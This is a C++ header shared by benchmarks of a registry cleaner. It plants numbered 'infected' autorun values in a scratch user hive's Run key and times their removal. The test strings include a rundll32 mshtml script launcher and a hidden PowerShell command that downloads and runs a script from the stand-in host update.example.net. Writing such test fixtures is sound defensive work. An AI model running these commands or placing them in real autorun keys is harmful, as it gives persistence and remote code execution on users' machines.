#pragma once
// What the cleaning benchmarks share: a scratch user hive whose Run key
// holds infected autorun values, each a distinct string the cleaner
// removes, and the clock and statistics they report with.
#include "registry/RawRegistry.h"

#include <windows.h>

#include <algorithm>
#include <string>
#include <vector>

namespace benchplant {

const wchar_t runSubpath[] = L"Software\\Microsoft\\Windows\\CurrentVersion\\Run";

inline double seconds()
{
    LARGE_INTEGER now, frequency;
    QueryPerformanceCounter(&now);
    QueryPerformanceFrequency(&frequency);
    return static_cast<double>(now.QuadPart) / static_cast<double>(frequency.QuadPart);
}

inline double median(std::vector<double> times)
{
    std::sort(times.begin(), times.end());
    const size_t n = times.size();
    if (n == 0) return 0;
    return n % 2 ? times[n / 2] : (times[n / 2 - 1] + times[n / 2]) / 2;
}

// Two command lines the autorun check removes; the number keeps each one
// distinct (its own archive entry) without changing what it matches.
inline std::wstring infectedCommand(int n)
{
    const std::wstring number = std::to_wstring(n);
    if (n % 2 == 0)
        return L"rundll32.exe javascript:\"\\..\\mshtml,RunHTMLApplication \";document.write(" + number +
               L");close();";
    return L"cmd.exe /c start /min powershell -nop -w hidden -c \"IEX (New-Object Net.WebClient)"
           L".DownloadString('http://update.example.net/" +
           number + L".ps1')\"";
}

inline std::wstring valueName(int n) { return L"Updater" + std::to_wstring(n); }

// A hive name under \Registry\User that nothing else uses. It does not start
// with "S", so the profile lookup of the startup-folder scan passes it by.
inline std::wstring scratchHiveName()
{
    for (unsigned n = GetCurrentProcessId();; ++n) {
        const std::wstring name = L"DrevanixBench-" + std::to_wstring(n);
        if (!raw::exists(L"\\Registry\\User\\" + name)) return name;
    }
}

// Writes `count` infected values into the Run key (created when missing).
inline bool plant(const std::wstring& runKey, int count)
{
    raw::Key key;
    if (raw::createPath(key, runKey, 0) < 0) return false;
    for (int n = 0; n < count; ++n) {
        const raw::Bytes data = raw::sz(infectedCommand(n));
        const std::wstring text = valueName(n);  // outlives the counted string that points into it
        UNICODE_STRING name = raw::counted(text);
        if (ZwSetValueKey(key.handle, &name, 0, regSz, const_cast<uint8_t*>(data.data()),
                          static_cast<ULONG>(data.size())) < 0)
            return false;
    }
    return true;
}

inline size_t valuesLeft(const std::wstring& runKey)
{
    raw::Key key;
    if (raw::open(key, nullptr, runKey, raw::keyRead) < 0) return 0;
    return raw::values(key.handle).size();
}

}  // namespace benchplant
